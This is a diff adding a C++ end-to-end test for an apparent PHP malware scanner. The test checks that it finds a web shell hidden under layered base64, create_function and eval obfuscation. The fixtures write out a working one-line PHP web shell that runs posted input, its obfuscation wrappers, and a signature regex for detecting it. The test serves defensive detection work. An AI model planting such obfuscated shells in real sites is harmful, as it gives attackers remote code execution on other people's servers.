@@ -198,5 +198,41 @@ TEST(DeobfuscateE2E, GuardedEvalPayloadFoundAsItsOwnProgram) {
   EXPECT_EQ(found, expected) << r.run.err.substr(0, 2000);
 }
 
+// A web shell hidden as a create_function body that an eval'd layer decodes: the result choice
+// picks the layer, which still holds the body encoded; the body is matched as a capture of
+// its own. So is the first of two evals, whose code the splice leaves out.
+TEST(DeobfuscateE2E, CapturePassedOverByTheChoiceIsFound) {
+  ASSERT_TRUE(fs::exists(support_tool("make_tesmira_db"))) << "fixture tools not built";
+  TempDir work;
+  const std::string expression = R"(call_user_func\s*\(\s*['"]assert)";
+  work.write("src/_FlexDBShe.txt", expression + "\n");
+  work.write("src/names.tsv", "QV-PHP-9302-call\t" + expression + "\n");
+  const fs::path db = work.path() / "sigs.db";
+  ASSERT_TRUE(build_signature_db(work.path() / "src", db));
+  const std::string shell = encode_base64("call_user_func('assert',$_POST['x']);");
+  const std::string layer = "$f=create_function('', base64_decode('" + shell + "')); $f();";
+  const std::string clean = encode_base64("echo 'a clean page of this site';");
+  TempDir site;
+  site.write("layered.php",
+             "<?php $d=strrev('edoced_46esab'); eval($d('" + encode_base64(layer) + "'));\n");
+  site.write("two.php", "<?php $d=strrev('edoced_46esab'); eval($d('" + shell + "')); eval($d('" +
+                            clean + "'));\n");
+  site.write("clean.php", "<?php $d=strrev('edoced_46esab'); eval($d('" + clean + "')); eval($d('" +
+                              encode_base64("echo 'and one more line';") + "'));\n");
+  for (const char* jobs : {"1", "4"}) {
+    SCOPED_TRACE(jobs);
+    const auto r =
+        scan({"--avdb", db.string(), "--path", site.path().string(), "-y", "--jobs", jobs}, work);
+    EXPECT_EQ(r.run.exit_code, 2) << r.run.err.substr(0, 2000);
+    std::set<std::string> found;
+    for (const auto& [fn, sn] : entries(r.report, "php_malware")) {
+      EXPECT_EQ(sn, "QV-PHP-9302-call") << fn;
+      found.insert(fs::path(fn).filename().string());
+    }
+    const std::set<std::string> expected = {"layered.php", "two.php"};
+    EXPECT_EQ(found, expected) << r.run.err.substr(0, 2000);
+  }
+}
+
 }  // namespace
 }  // namespace e2e
